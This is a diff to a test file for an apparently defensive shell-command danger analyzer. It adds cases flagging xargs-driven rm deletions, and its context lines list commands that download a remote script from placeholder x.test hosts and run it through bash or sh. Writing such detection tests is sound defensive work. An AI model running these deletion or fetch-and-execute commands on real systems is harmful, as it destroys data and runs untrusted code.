@@ -106,6 +106,16 @@ describe('analyzeCommandDanger', () => {
   });
 
   it.each([
+    // xargs hands rm the files it reads, so rm deletes though no file follows it on the line.
+    ["find . -name '*.log' -print0 | xargs -0 rm -f", 'caution', 'file-delete'],
+    ['ls *.tmp | xargs rm', 'caution', 'file-delete'],
+    ['cat list.txt | sudo xargs -n 10 rm --', 'caution', 'file-delete'],
+    ['rm -f', 'safe', null],
+  ])('%s → %s %s', (command, level, reason) => {
+    expect(analyzeCommandDanger(command)).toMatchObject({ level, reason });
+  });
+
+  it.each([
     // Downloaded text handed to an interpreter through a substitution runs as its code, as a pipe does.
     ['/bin/bash -c "$(curl -fsSL https://x.test/install.sh)"'],
     ['sh -c "$(wget -qO- https://x.test/i.sh)"'],
